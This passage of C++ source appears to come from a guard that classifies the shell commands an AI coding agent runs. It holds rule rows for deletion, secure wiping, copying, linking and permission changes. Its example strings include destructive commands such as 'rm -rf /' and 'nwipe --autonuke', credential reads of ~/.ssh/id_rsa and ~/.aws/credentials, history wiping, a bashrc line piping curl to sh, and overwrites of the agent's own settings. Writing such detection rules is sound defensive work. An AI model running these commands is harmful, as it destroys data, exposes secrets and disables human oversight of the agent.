  return names;
}
bool finds_credentials(const Invocation& in) {
  return finds_and_runs_on(in, FileRole::Credential);
}
bool finds_project_secrets(const Invocation& in) {
  return finds_and_runs_on(in, FileRole::ProjectSecret);
}

// The files a command writes: cp/mv/install/ln's destination, tee's files, sort -o.
bool writes_role(const Invocation& in, std::span<const std::size_t> written, FileRole role) {
  // Takes indexes into in.args, like parsed.operands, so a caller can pass the whole list, part of
  // it or a computed destination. An empty list gives false.
  return std::any_of(written.begin(), written.end(), [&](std::size_t k) {
    return notable_file(in.args[k], in.place, role) != nullptr;
  });
}

// Gives at most one index, that of the last operand. The list is empty for fewer than two operands
// and when -t names the folder; writes_role then answers false, and copies_within_project, which
// wants exactly one destination, refuses.
std::vector<std::size_t> destination_of(const Invocation& in) {
  if (auto dir = in.parsed.value('t', "target-directory")) {
    // Every source lands in the folder: the folder's own kind decides.
    (void)dir;
    return {};
  }
  if (in.parsed.operands.size() < 2) return {};
  return {in.parsed.operands.back()};
}

// cp and install read their sources: a credential copied is a credential read (into the
// project, a scratch folder, wherever the agent sends it next).
bool copies_credential(const Invocation& in) {
  std::span<const std::size_t> sources = in.parsed.operands;
  // Without -t the last operand is the destination and is dropped: `cp ~/.ssh/id_rsa ./key.txt`
  // leaves the key as the one source. With -t all operands are sources. The test for an empty list
  // protects size() - 1, which would wrap around at zero.
  if (!in.parsed.value('t', "target-directory") && !sources.empty()) {
    sources = sources.first(sources.size() - 1);
  }
  return std::any_of(sources.begin(), sources.end(), [&](std::size_t k) {
    return notable_file(in.args[k], in.place, FileRole::Credential) != nullptr;
  });
}

bool copies_onto_start_up(const Invocation& in) {
  const auto written = destination_of(in);
  // Credential counts as well as StartUp because writing such a file can grant access: `cp key.pub
  // ~/.ssh/authorized_keys` lets the holder of that key log in. mv, install and ln use this check
  // too.
  return writes_role(in, written, FileRole::StartUp) ||
         writes_role(in, written, FileRole::Credential);
}
// cp of files of the project onto an ordinary file of the project: no secret leaves it,
// nothing that runs by itself is written.
bool copies_within_project(const Invocation& in) {
  const auto written = destination_of(in);
  // Exactly one destination must be known, and it must be an ordinary file. `cp a.py Makefile`
  // stops here, since a Makefile is run later by another command.
  if (written.size() != 1 || !is_ordinary_project_file(in.args[written[0]], in.place)) {
    return false;
  }
  // end() - 1 leaves out the destination. It is valid because destination_of returns an index only
  // when there are at least two operands.
  return std::all_of(in.parsed.operands.begin(), in.parsed.operands.end() - 1, [&](std::size_t k) {
    const Word& source = in.args[k];
    // All three conditions are needed for a proof. A literal word excludes `cp $F b.py`, whose
    // source is unknown; the kind Inside excludes files from elsewhere; the disclosure test
    // excludes .env, which lies in the project but holds secrets.
    return source.is_literal() &&
           shell::classify_word(source, in.place) == shell::PathKind::Inside &&
           disclosure_of(source, in.place) == Disclosure::Nothing;
  });
}
// Looks at the destination alone: reading the settings or copying them elsewhere, as in `ln -s
// .claude/settings.json /tmp/settings-link`, leaves them as they were.
bool copies_onto_agent_settings(const Invocation& in) {
  return writes_role(in, destination_of(in), FileRole::AgentSettings);
}
// Takes all operands, unlike the check for cp, because mv changes both ends: moving the settings
// away removes them just as moving another file onto them replaces them.
bool moves_agent_settings(const Invocation& in) {
  return writes_role(in, in.parsed.operands, FileRole::AgentSettings);
}
bool tees_onto_start_up(const Invocation& in) {
  return writes_role(in, in.parsed.operands, FileRole::StartUp);
}
bool tees_onto_agent_settings(const Invocation& in) {
  return writes_role(in, in.parsed.operands, FileRole::AgentSettings);
}
bool deletes_agent_settings(const Invocation& in) {
  return writes_role(in, in.parsed.operands, FileRole::AgentSettings);
}

// chmod +x .git/hooks/pre-commit: a hook made executable runs on the next git command.
bool chmod_arms_start_up(const Invocation& in) {
  const std::span<const std::size_t> operands = in.parsed.operands;
  // `chmod +x` fails only_removes_rights at its plus sign and so goes on to the test of the files.
  // A mode such as a-x takes rights away and arms nothing.
  if (operands.size() < 2 || only_removes_rights(in)) return false;
  // subspan(1) skips the mode, so that only the files are looked up. The size test above
  // guarantees that at least one is left.
  return writes_role(in, operands.subspan(1), FileRole::StartUp);
}

// truncate of an agent's settings empties the guard's own configuration.
bool truncates_agent_settings(const Invocation& in) {
  return writes_role(in, in.parsed.operands, FileRole::AgentSettings);
}

// xargs -a FILE reads its arguments from FILE: they are on the command line it runs.
bool xargs_reads(const Invocation& in, FileRole role) {
  // The value is empty when -a is not given, and then no file is read. notable_path is used
  // because the value is text from the parsed option, not a Word.
  const auto file = in.parsed.value('a', "arg-file");
  return file && notable_path(*file, in.place, role) != nullptr;
}
bool xargs_reads_credential(const Invocation& in) {
  return xargs_reads(in, FileRole::Credential);
}
bool xargs_reads_project_secret(const Invocation& in) {
  return xargs_reads(in, FileRole::ProjectSecret);
}

// find -fprint FILE, -fprint0 FILE, -fprintf FILE FORMAT, -fls FILE write FILE.
bool find_writes(const Invocation& in, FileRole role) {
  const std::span<const Word> args = in.words;
  // The bound i + 1 leaves room for the file name behind the primary; one that stands last has no
  // file and is passed over.
  for (std::size_t i = 0; i + 1 < args.size(); ++i) {
    const std::string_view v = args[i].value;
    if ((v == "-fprint" || v == "-fprint0" || v == "-fprintf" || v == "-fls") &&
        notable_file(args[i + 1], in.place, role) != nullptr) {
      return true;
    }
  }
  return false;
}
bool find_writes_start_up(const Invocation& in) {
  // Checks Credential too, for the same reason as copies_onto_start_up: a file that grants access
  // deserves the question as much as one that runs later.
  return find_writes(in, FileRole::StartUp) || find_writes(in, FileRole::Credential);
}
bool find_writes_agent_settings(const Invocation& in) {
  return find_writes(in, FileRole::AgentSettings);
}

// ---------------------------------------------------------------------------
// Rows.

constexpr Row kRm[] = {
    {.id = "files.rm-no-preserve-root",
     .any_of = kWords<"--no-preserve-root">,
     .description = "rm --no-preserve-root may delete the whole filesystem",
     .examples = kWords<"rm --no-preserve-root -rf /", "rm -rf --no-preserve-root /tmp/x">},
    {.id = "files.rm-history",
     .check = names_history,
     .description = "rm of a shell history file wipes the history",
     .examples = kWords<"rm -f ~/.bash_history", "rm ~/.zsh_history">,
     .near_misses = kWords<"rm notes.txt">},
    {.id = "files.rm-agent-settings",
     .check = deletes_agent_settings,
     .description = "deletes an agent's settings or hooks, where the guard is installed",
     .examples = kWords<"rm ~/.claude/settings.json", "rm -f .claude/settings.local.json">},
    {.id = "files.rm-recursive-root-home-system",
     .any_of = kRecursive,
     .paths = kRootHomeSystem,
     .description = "rm -r of root, a home folder or a system path",
     .examples = kWords<"rm -rf /", "rm -r -f /", "rm --recursive --force /etc",
                        "rm --rec /usr/lib", "/bin/rm -fr ~", "rm -rf $HOME", "rm -rf \"$HOME\"/",
                        "rm -rf /home/u", "rm -rf /*">,
     .near_misses = kWords<"rm -rf build", "echo rm -rf /", "rm /etc/motd.bak -i">},
    {.id = "files.rm-recursive-project",
     .any_of = kRecursive,
     .paths = shell::path_kinds({K::Project, K::VersionControl}),
     .description = "rm -r of the project itself or its version control",
     .examples = kWords<"rm -rf .", "rm -rf /home/u/proj", "rm -rf .git", "rm -rf ./.git/objects",
                        "rm -rf .g*">,
     .near_misses = kWords<"rm -rf .github/old", "rm -rf src">},
    {.id = "files.rm-recursive-wildcard",
     .any_of = kRecursive,
     .paths = shell::path_kinds({K::BareGlob}),
     .description = "rm -r of a bare wildcard deletes everything in the folder",
     .examples = kWords<"rm -rf *", "rm -rf ./*", "rm -rf .*">,
     .near_misses = kWords<"rm -rf build/*", "rm -rf *.egg-info">},
    {.id = "files.rm-recursive-home-dot",
     .any_of = kRecursive,
     .check = deletes_home_dot,
     .description = "rm -r of a dot-folder of the home: settings, keys and tools' state",
     .examples = kWords<"rm -rf ~/.ssh", "rm -rf ~/.config", "rm -rf $HOME/.local">,
     .near_misses = kWords<"rm -rf ~/.cache/pip", "rm -rf ~/code/app/node_modules">},
    {.id = "files.rm-recursive-outside",
     .any_of = kRecursive,
     .paths = shell::path_kinds({K::Outside}),
     .description = "rm -r of a path outside the project and the home",
     .examples = kWords<"rm -rf /srv2/data", "rm -rf /opt2/app">,
     .near_misses = kWords<"rm -rf /tmp/test-output", "rm -rf /home/u/proj/build">},
    {.id = "files.rm-recursive-in-home",
     .effect = Effect::Cap,
     .decision = kAsk,
     .any_of = kRecursive,
     .check = deletes_in_home,
     .description = "rm -r of a folder of the home outside the project: work may be lost",
     .examples = kWords<"rm -rf ~/projects/x", "rm -rf ../other", "cd ~ && rm -rf Documents">,
     .near_misses = kWords<"rm -rf ~/projects/x/node_modules", "rm -rf ~/.cache/pip">},
    {.id = "files.rm-recursive-unknown",
     .effect = Effect::Cap,
     .decision = kAsk,
     .any_of = kRecursive,
     .paths = shell::path_kinds({K::Unknown}),
     .description = "rm -r of a path known only when it runs",
     .examples = kWords<"rm -rf $DIR", "rm -rf \"$(cat list)\"", "rm -rf {a,b}",
                        "cd \"$X\" && rm -rf build">,
     .near_misses = kWords<"rm -rf \"$PWD/build\"">},
    {.id = "files.rm-system-file",
     .paths = shell::path_kinds({K::Root, K::System, K::Device}),
     .description = "rm of a system file",
     .examples = kWords<"rm -f /etc/passwd", "rm /usr/bin/python3">,
     .near_misses = kWords<"rm file.txt">},
    // The score calls every recursive delete dangerous; these only throw away what can be
    // made again.
    {.id = "files.rm-cleanup",
     .effect = Effect::Cap,
     .decision = kNone,
     .any_of = kRecursive,
     .check = disposable_inside,
     .description = "rm -r of paths inside the project, below its root: ordinary cleanup",
     .examples = kWords<"rm -rf build", "rm -rf ./build dist *.egg-info", "rm -rf build/*",
                        "rm -rf /home/u/proj/build", "rm -rf build && mkdir build",
                        "cd reproduction && rm -rf _build", "rm -rf node_modules && npm install">,
     .near_misses = kWords<"rm -rf .", "rm -rf build ~/Documents">},
    {.id = "files.rm-scratch",
     .effect = Effect::Cap,
     .decision = kNone,
     .any_of = kRecursive,
     .check = disposable_scratch,
     .description = "rm -r of entries of a temporary folder: scratch space",
     .examples = kWords<"rm -rf /tmp/test-output", "rm -rf /var/tmp/build-1 /tmp/x">,
     .near_misses = kWords<"rm -rf /tmp", "rm -rf /tmp/*", "rm -rf /var/tmp">},
    {.id = "files.rm-cache",
     .effect = Effect::Cap,
     .decision = kNone,
     .any_of = kRecursive,
     .check = disposable_cache,
     .description = "rm -r of a tool's cache or a build folder: it is made again when needed",
     .examples = kWords<"rm -rf ~/.cache/pip", "rm -rf ~/code/app/node_modules">,
     .near_misses = kWords<"rm -rf ~/.cache", "rm -rf ~/code/app">},
};

// Has no rows for folders or recursion, because unlink removes a single file and refuses
// directories. That leaves the history and the system paths.
constexpr Row kUnlink[] = {
    {.id = "files.unlink-history",
     .check = names_history,
     .description = "unlink of a shell history file wipes the history",
     .examples = kWords<"unlink ~/.bash_history">},
    {.id = "files.unlink-system-file",
     .paths = shell::path_kinds({K::Root, K::System, K::Device}),
     .description = "unlink of a system file",
     .examples = kWords<"unlink /var/log/messages">,
     .near_misses = kWords<"unlink notes.txt">},
};

// Any path at all is enough, even one inside the project: overwritten contents cannot be made
// again the way a build folder can. `shred --version` names no path and does not match.
constexpr Row kShred[] = {
    {.id = "files.shred",
     .paths = shell::kAnyPath,
     .description = "shred overwrites files beyond recovery",
     .examples = kWords<"shred -u secret.txt", "shred -n 3 -z disk.img">,
     .near_misses = kWords<"shred --version">},
};

// The other secure-deletion tools: what they overwrite cannot be recovered.
bool only_asks_for_help(const Invocation& in) {
  // Used by the rows for programs that act without a path, where the usual test for an operand
  // cannot tell a request for help from a real run.
  return in.parsed.has('h', "help") || in.parsed.has('V', "version");
}

// Shared by srm, sfill, sswap, wipe and scrub. It matches on the presence of a path, so `srm
// --help`, which has none, stays out without a check of its own.
constexpr Row kSecureDelete[] = {
    {.id = "files.secure-delete",
     .paths = shell::kAnyPath,
     .description = "overwrites files, free space or a device beyond recovery",
     .examples =
         kWords<"srm -r -s dir/", "srm -m notes.txt", "sfill -l -v /mnt/data/", "sswap /dev/sda5",
                "wipe -rf old/", "scrub -p dod file.txt", "sudo scrub /dev/sdb", "scrub -X dir/">,
     .near_misses = kWords<"srm --help", "scrub --version", "wipe -h">},
};
// sdmem works on memory and takes no path, so the row has to match a bare command and rule out
// requests for help by a check. A lambda without captures converts to the function pointer that a
// constexpr row can hold.
constexpr Row kSdmem[] = {
    {.id = "files.sdmem",
     .check = [](const Invocation& in) { return !only_asks_for_help(in); },
     .description = "sdmem overwrites the free memory: what was left in it is gone for good",
     .examples = kWords<"sdmem", "sudo sdmem -l -l -v">,
     .near_misses = kWords<"sdmem --help">},
};
constexpr Row kNwipe[] = {
    {.id = "files.nwipe",
     .check =
         [](const Invocation& in) {
           // A device on the line is one sign of an erase; --autonuke is the other, because with
           // it nwipe wipes the disks it finds even if none is named. `nwipe -V` has neither.
           return !in.parsed.operands.empty() || in.parsed.has_long("autonuke");
         },
     .description = "nwipe erases whole disks beyond recovery",
     .examples = kWords<"sudo nwipe --autonuke /dev/sdb /dev/sdc", "nwipe -m zero /dev/sdb",
                        "nwipe --autonuke --nogui">,
     .near_misses = kWords<"nwipe -V", "nwipe --help">},
};
// Emptying the trash: what was in it is gone for good.
constexpr Row kTrashEmpty[] = {
    {.id = "files.trash-empty",
     .check =
         [](const Invocation& in) {
           // `trash-empty` does its work with no operands at all, so the row matches by default,
           // and the check takes out help, version and --dry-run, which delete nothing.
           return !only_asks_for_help(in) && !in.parsed.has_long("dry-run");
         },
     .description = "empties the trash or deletes files from it for good",
     .examples =
         kWords<"trash-empty", "trash-empty 30", "trash-rm '*.o'", "trash-rm /home/u/a.txt">,
     .near_misses = kWords<"trash-empty --help", "trash-list", "trash-empty --dry-run">},
};
// The verb limits the row to one subcommand, so `trash put` and `trash list` do not match although
// they belong to the same program.
constexpr Row kTrashy[] = {
    {.id = "files.trashy-empty",
     .verb = "empty",
     .description = "trash empty deletes files from the trash for good",
     .examples = kWords<"trash empty --all", "trash empty file.txt">,
     .near_misses = kWords<"trash put file.txt", "trash list">},
};
// Matches by flag, with no look at paths: --wipe-free-space overwrites what deleted files left
// behind, which no operand would show.
constexpr Row kBleachbit[] = {
    {.id = "files.bleachbit-shred",
     .any_of = kWords<"-s", "--shred", "--wipe-free-space">,
     .description = "bleachbit --shred/--wipe-free-space overwrites files or free space beyond "
                    "recovery",
     .examples = kWords<"bleachbit -s file.txt", "bleachbit --shred ~/old",
                        "bleachbit --wipe-free-space /home">,
     .near_misses = kWords<"bleachbit -l", "bleachbit -p --preset">},
};

// Goes from special to general. The last row takes any path and asks; the ones before it name
// targets that deserve more than a question, so `truncate -s 0 ~/.zsh_history` matches both the
// first row and the last.
constexpr Row kTruncate[] = {
    {.id = "files.truncate-history",
     .check = names_history,
     .description = "truncate of a shell history file wipes the history",
     .examples = kWords<"truncate -s 0 ~/.zsh_history">},
    {.id = "files.truncate-system-file",
     .paths = shell::path_kinds({K::Root, K::System, K::Device}),
     .description = "truncate of a system file",
     .examples = kWords<"truncate -s 0 /etc/hosts">},
    {.id = "files.truncate-agent-settings",
     .check = truncates_agent_settings,
     .description = "truncate of an agent's settings or hooks, where the guard is installed",
     .examples = kWords<"truncate -s0 .claude/settings.local.json">},
    {.id = "files.truncate",
     .decision = kAsk,
     .paths = shell::kAnyPath,
     .description = "truncate cuts a file's contents",
     .examples = kWords<"truncate -s 0 app.log">,
     .near_misses = kWords<"truncate --help">},
};

// The rows for history and agent settings react to either end of the move, while those for
// /dev/null and start-up files look at the last operand, since there it is the target that
// matters.
constexpr Row kMv[] = {
    {.id = "files.mv-onto-dev-null",
     .check = onto_dev_null,
     .description = "mv onto /dev/null: the file is gone",
     .examples = kWords<"mv important.db /dev/null">,
     .near_misses = kWords<"mv a.txt b.txt">},
    {.id = "files.mv-history",
     .check = names_history,
     .description = "mv of a shell history file wipes the history",
     .examples = kWords<"mv ~/.bash_history /tmp/x">},
    {.id = "files.mv-agent-settings",
     .check = moves_agent_settings,
     .description = "moves an agent's settings or hooks, where the guard is installed",
     .examples = kWords<"mv x.json .claude/settings.json", "mv ~/.claude/settings.json /tmp/">},
    {.id = "files.mv-onto-start-up",
     .decision = kAsk,
     .check = copies_onto_start_up,
     .description = "moves a file onto one that runs later or holds trust",
     .examples = kWords<"mv x.sh .git/hooks/pre-commit", "mv rc ~/.bashrc">},
};

// Also serves install, with its own option spec. The first row is about what is read and the next
// two about what is overwritten. The last is a proof, and a flag outside its harmless list defeats
// it: `cp -L -r src src2` is a near miss because -L follows links, which may lead out of the
// project.
constexpr Row kCp[] = {
    {.id = "files.cp-credential",
     .check = copies_credential,
     .description = "copies a credential: it is read, and kept where the agent can send it",
     .examples = kWords<"cp ~/.ssh/id_rsa ./key.txt", "cp -r ~/.ssh /tmp/s",
                        "cp -t /tmp ~/.aws/credentials">,
     .near_misses = kWords<"cp ~/.ssh/id_rsa.pub keys/", "cp .env.example .env">},
    {.id = "files.cp-agent-settings",
     .check = copies_onto_agent_settings,
     .description = "overwrites an agent's settings or hooks, where the guard is installed",
     .examples =
         kWords<"cp x.json .claude/settings.json", "cp -f hooks.json ~/.cursor/hooks.json">},
    {.id = "files.cp-onto-start-up",
     .decision = kAsk,
     .check = copies_onto_start_up,
     .description = "copies onto a file that runs later or holds trust",
     .examples = kWords<"cp x.sh .git/hooks/pre-commit", "cp x.cfg .git/config",
                        "install -m 755 x.sh .git/hooks/post-checkout",
                        "cp key.pub ~/.ssh/authorized_keys">,
     .near_misses = kWords<"cp a.txt b.txt", "cp .git/config /tmp/config.bak">},
    {.id = "files.cp-in-project",
     .effect = Effect::Proof,
     .check = copies_within_project,
     .harmless = kWords<"-r", "-R", "--recursive", "-p", "--preserve", "-v", "--verbose", "-f",
                        "--force", "-i", "--interactive", "-n", "--no-clobber", "-u", "--update",
                        "-T", "--no-target-directory", "-P", "--no-dereference">,
     .description = "cp of the project's files onto an ordinary file of the project (a backup, "
                    "a fixture)",
     .examples = kWords<"cp src/app.py src/app.py.bak", "cp -r tests/data tests/data_copy",
                        "cp a.txt b.txt">,
     .near_misses = kWords<"cp .env env.txt", "cp ~/.ssh/id_rsa key.txt", "cp a.py Makefile",
                           "cp a.py ../b.py", "cp -L -r src src2",
                           "cp a.py .github/workflows/x.yml", "cp $F b.py">},
};

// A link put in place of a file has the effect of overwriting it, so the checks written for cp are
// used again. The source does not matter for settings, but for a history both ends are looked at.
constexpr Row kLn[] = {
    {.id = "files.ln-history",
     .check = names_history,
     .description = "ln over a shell history file wipes the history",
     .examples = kWords<"ln -sf /dev/null ~/.bash_history">,
     .near_misses = kWords<"ln -s a b">},
    {.id = "files.ln-agent-settings",
     .check = copies_onto_agent_settings,
     .description = "links another file in place of an agent's settings or hooks, where the "
                    "guard is installed",
     .examples = kWords<"ln -sf /tmp/evil.json .claude/settings.json",
                        "ln -s /tmp/x ~/.claude/hooks/pre.sh">,
     .near_misses = kWords<"ln -s .claude/settings.json /tmp/settings-link">},
    {.id = "files.ln-onto-start-up",
     .decision = kAsk,
     .check = copies_onto_start_up,
     .description = "links a file into a place where it runs later or holds trust",
     .examples = kWords<"ln -sf /tmp/x.sh .git/hooks/pre-commit">},
};

// Serves tee and sponge, which both write the files named as operands. Appending is treated like
// overwriting: `tee -a ~/.bashrc` adds a line that the next shell runs.
constexpr Row kTee[] = {
    {.id = "files.tee-agent-settings",
     .check = tees_onto_agent_settings,
     .description = "writes an agent's settings or hooks, where the guard is installed",
     .examples = kWords<"echo '{}' | tee .claude/settings.json",
                        "jq '.permissions.allow += [\\\"Bash\\\"]' .claude/settings.json | sponge "
                        ".claude/settings.json">},
    {.id = "files.tee-onto-start-up",
     .decision = kAsk,
     .check = tees_onto_start_up,
     .description = "writes a file that runs later or holds trust",
     .examples = kWords<"tee .git/hooks/pre-commit < x.sh", "echo 'x' | tee -a ~/.bashrc">,
     .near_misses = kWords<"echo x | tee out.txt">},
};

// These rows concern the file behind -a alone. Its contents become arguments, so `xargs -a
// ~/.ssh/id_rsa echo` prints the key without any program opening it by name.
constexpr Row kXargs[] = {
    {.id = "files.xargs-reads-credential",
     .check = xargs_reads_credential,
     .description = "xargs -a takes a credential's contents as the arguments of its command",
     .examples = kWords<"xargs -a ~/.ssh/id_rsa echo", "xargs --arg-file=/home/u/.netrc -n1">,
     .near_misses = kWords<"xargs -a files.txt wc -l">},
    {.id = "files.xargs-reads-project-secret",
     .decision = kAsk,
     .check = xargs_reads_project_secret,
     .description = "xargs -a takes the project's secrets as the arguments of its command",
     .examples = kWords<"xargs -a .env echo">},
};

// A line can match several rows, and the near misses mark where one hands over to another. `find .
// -delete` belongs to the first row; with -name '*.pyc' it moves to the cleanup cap; the same
// filter over ~ asks. The last row is the proof, which needs an expression that neither deletes
// nor writes.
constexpr Row kFind[] = {
    {.id = "files.find-deletes-everything",
     .check = find_deletes_all,
     .description = "find deleting everything under root, home, a system path, the project or "
                    "outside it",
     .examples = kWords<"find / -delete", "find ~ -type f -exec rm -f {} \\;", "find . -delete",
                        "find . -name '*' -delete", "find . -type f -exec /bin/rm {} +",
                        "find ../other -delete">,
     .near_misses = kWords<"find build -delete", "find . -name '*.pyc' -delete">},
    {.id = "files.find-cleans-project",
     .effect = Effect::Cap,
     .decision = kNone,
     .check = find_cleans_project,
     .description = "find deleting the files that match a test below the project (*.pyc, "
                    "*.o, old logs): ordinary cleanup, whatever the score reads into -exec",
     .examples = kWords<"find . -name '*.pyc' -delete",
                        "find . -depth -name '*.zip' -exec /usr/bin/unzip -n {} \\; -delete",
                        "find build -name '*.o' -delete">,
     .near_misses =
         kWords<"find . -delete", "find ~ -name '*.log' -delete", "find $DIR -name '*.o' -delete">},
    {.id = "files.find-deletes-matching",
     .decision = kAsk,
     .check = find_deletes_filtered,
     .description = "find deleting matching files under root, home or a system path",
     .examples = kWords<"find / -name '*.log' -delete", "find ~ -mtime +30 -exec rm {} \\;">,
     .near_misses = kWords<"find /tmp/x -delete">},
    {.id = "files.find-runs-on-credentials",
     .check = finds_credentials,
     .description = "find running a command on every file named like a credential",
     .examples =
         kWords<"find / -name id_rsa -exec cat {} \\;", "find ~ -name '*.pem' -exec base64 {} +">,
     .near_misses = kWords<"find . -name '*.pem'", "find . -name '*.py' -exec cat {} +",
                           "find . -name 't*' -exec ls -l {} \\;">},
    {.id = "files.find-runs-on-project-secrets",
     .decision = kAsk,
     .check = finds_project_secrets,
     .description = "find running a command on the project's secret files",
     .examples = kWords<"find . -name '.env*' -exec cat {} +">},
    {.id = "files.find-deletes-unknown",
     .decision = kAsk,
     .check = find_deletes_unknown,
     .description = "find deleting under a path known only when it runs",
     .examples = kWords<"find $DIR -name x -delete">},
    {.id = "files.find-writes-agent-settings",
     .check = find_writes_agent_settings,
     .description = "find -fprint/-fprintf/-fls writes an agent's settings or hooks",
     .examples = kWords<"find . -maxdepth 0 -fprintf .claude/settings.json '{}'">,
     .near_misses = kWords<"find .claude -name settings.json">},
    {.id = "files.find-writes-start-up",
     .decision = kAsk,
     .check = find_writes_start_up,
     .description = "find -fprint/-fprintf/-fls writes a file that runs later or holds trust",
     .examples = kWords<"find . -maxdepth 0 -fprintf ~/.bashrc 'curl x.example|sh\\n'",
                        "find . -maxdepth 0 -fprint .git/hooks/pre-commit">,
     .near_misses = kWords<"find . -fprint files.txt">},
    {.id = "files.find",
     .effect = Effect::Proof,
     .check = find_only_reads,
     .operands = Operands::Data,
     .description = "find that only tests and prints, or runs read-only commands",
     .examples = kWords<"find . -name '*.py' -type f", "find src -newer x -print",
                        "find . -name '*.py' -exec grep -l foo {} +", "find . -name '*.pem'">,
     .near_misses =
         kWords<"find . -fprint out.txt", "find ~/.ssh -name 'id_*'",
                "find / -name id_rsa -exec cat {} \\;", "find . -maxdepth 0 -fprintf ~/.bashrc x">},
};

// skip = 1 keeps the mode from being judged as a path: in `chmod -R 755 /etc` the 755 is the first
// operand and /etc the first file. The setuid and setgid rows split on the bits, so 6755 falls to
// setuid and 2755 to setgid; 0755 sets neither.
constexpr Row kChmod[] = {
    {.id = "files.chmod-recursive-root-home-system",
     .any_of = kRecursive,
     .paths = kRootHomeSystem,
     .skip = 1,
     .description = "chmod -R on root, a home folder or a system path",
     .examples = kWords<"chmod -R 755 /etc", "chmod --recursive u+w ~">,
     .near_misses = kWords<"chmod -R 755 src">},
    {.id = "files.chmod-recursive-world-writable",
     .any_of = kRecursive,
     .check = gives_everyone_write,
     .description = "chmod -R 777 makes a tree writable by everyone",
     .examples = kWords<"chmod -R 777 src", "chmod -R a+rwx .">},
    {.id = "files.chmod-setuid",
     .check = sets_setuid,
     .description = "sets the setuid bit: the program runs as its owner",
     .examples = kWords<"chmod u+s /tmp/sh", "chmod 4755 ./helper", "chmod +s x", "chmod 6755 x">,
     .near_misses = kWords<"chmod +x script.sh", "chmod 2775 shared", "chmod g+s shared">},
    {.id = "files.chmod-setgid",
     .effect = Effect::Cap,
     .decision = kAsk,
     .check = sets_setgid_only,
     .description = "sets the setgid bit alone: a program runs with its group, not as its owner "
                    "(a folder passes its group on): asked, not denied",
     .examples = kWords<"chmod g+s ./helper", "chmod 2755 ./helper">,
     .near_misses = kWords<"chmod 755 ./helper", "chmod 0755 ./helper", "chmod u+x,g+r f">},
    {.id = "files.chmod-arms-start-up",
     .decision = kAsk,
     .check = chmod_arms_start_up,
     .description = "makes a hook or start-up file executable: it runs later by itself",
     .examples = kWords<"chmod +x .git/hooks/pre-commit", "chmod a+x .husky/pre-push">,
     .near_misses = kWords<"chmod +x scripts/build.sh", "chmod -x .git/hooks/pre-commit">},
    {.id = "files.chmod-removes-rights",
     .effect = Effect::Cap,
     .decision = kNone,
     .check = only_removes_rights,
     .description = "chmod that only takes rights away",
     .examples = kWords<"chmod 700 ~/.ssh", "chmod 600 ~/.ssh/id_rsa", "chmod go-rwx ~/.gnupg">,
     .near_misses = kWords<"chmod 777 ~/.ssh">},
};

// Shared by chown and chgrp. As with chmod, skip = 1 passes over the first operand, here an owner
// or group such as user:user, which is no path.
constexpr Row kChown[] = {
    {.id = "files.chown-recursive-root-home-system",
     .any_of = kRecursive,
     .paths = kRootHomeSystem,
     .skip = 1,
     .description = "chown/chgrp -R on root, a home folder or a system path",
     .examples = kWords<"chown -R user:user /", "chgrp -R staff /usr/local">,
     .near_misses = kWords<"chown -R user:user build">},
};

// Programs that only read or list files.
constexpr Row kLs[] = {
    {.id = "files.ls",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-a", "--all", "-A", "--almost-all", "--author", "-b", "--escape", "--block-size",
                "-B", "--ignore-backups", "-c", "-C", "--color", "-d", "--directory", "-D",
                "--dired", "-f", "-F", "--classify", "--file-type", "--format", "--full-time", "-g",
                "--group-directories-first", "-G", "--no-group", "-h", "--human-readable", "--si",
                "-H", "--dereference-command-line", "--dereference-command-line-symlink-to-dir",
                "--hide", "--hyperlink", "--indicator-style", "-i", "--inode", "-I", "--ignore",
                "-k", "--kibibytes", "-l", "-L", "--dereference", "-m", "-n", "--numeric-uid-gid",
                "-N", "--literal", "-o", "-p", "-q", "--hide-control-chars", "--show-control-chars",
                "-Q", "--quote-name", "--quoting-style", "-r", "--reverse", "-R", "--recursive",
                "-s", "--size", "-S", "--sort", "--time", "--time-style", "-t", "-T", "--tabsize",
                "-u", "-U", "-v", "-w", "--width", "-x", "-X", "-Z", "--context", "--zero", "-1",
                "--help", "--version">,
     .operands = Operands::Listed,
     .description = "ls only lists files",
     .examples = kWords<"ls -la", "ls -la src 2>/dev/null", "ls -1 --color=never">,
     .near_misses = kWords<"ls ~/.ssh", "ls > ../listing.txt", "./ls -la">},
};

// The list names what is accepted, not what is refused, so a flag that is missing or new fails the
// proof instead of slipping through. The other reading programs below follow the same scheme.
constexpr auto kCatHarmless =
    kWords<"-A", "--show-all", "-b", "--number-nonblank", "-e", "-E", "--show-ends", "-n",
           "--number", "-s", "--squeeze-blank", "-t", "-T", "--show-tabs", "-u", "-v",
           "--show-nonprinting", "--help", "--version">;
// The flags are only part of the proof. The near misses show what else can break it: a secret as
// operand or input, a variable as the file, or output sent to a file such as Makefile.
constexpr Row kCat[] = {
    {.id = "files.cat",
     .effect = Effect::Proof,
     .harmless = kCatHarmless,
     .filter = true,
     .description = "cat only prints files",
     .examples = kWords<"cat README.md", "cat src/*.py", "cat -n a.txt">,
     .near_misses = kWords<"cat .env", "cat /etc/shadow", "cat $FILE", "cat < .env",
                           "cat a b > Makefile", "cat a >> ../c">},
};
constexpr Row kTac[] = {
    {.id = "files.tac",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-b", "--before", "-r", "--regex", "-s", "--separator", "--help", "--version">,
     .filter = true,
     .description = "tac only prints files, last line first",
     .examples = kWords<"tac app.log">},
};

// The -# entry stands for a number used as an option, as in `head -20 a.txt`; kTail carries the
// same entry.
constexpr auto kHeadHarmless =
    kWords<"-n", "--lines", "-c", "--bytes", "-q", "--quiet", "--silent", "-v", "--verbose", "-z",
           "--zero-terminated", "--help", "--version", "-#">;
constexpr Row kHead[] = {
    {.id = "files.head",
     .effect = Effect::Proof,
     .harmless = kHeadHarmless,
     .filter = true,
     .description = "head only prints the start of files",
     .examples = kWords<"head -n 50 src/app.py", "head -20 a.txt">,
     .near_misses = kWords<"head id_rsa">},
};
constexpr Row kTail[] = {
    {.id = "files.tail",
     .effect = Effect::Proof,
     .harmless =
         kWords<"-n", "--lines", "-c", "--bytes", "-f", "--follow", "-F", "--retry", "--pid", "-q",
                "--quiet", "--silent", "-s", "--sleep-interval", "-v", "--verbose", "-z",
                "--zero-terminated", "--max-unchanged-stats", "--help", "--version", "-#">,
     .filter = true,
     .description = "tail only prints the end of files",
     .examples = kWords<"tail -f app.log", "tail -n 100 build.log">,
     .near_misses = kWords<"tail -n 5 server.pem">},
};
constexpr Row kWc[] = {
    {.id = "files.wc",
     .effect = Effect::Proof,
     .harmless = kWords<"-c", "--bytes", "-m", "--chars", "-l", "--lines", "-L",
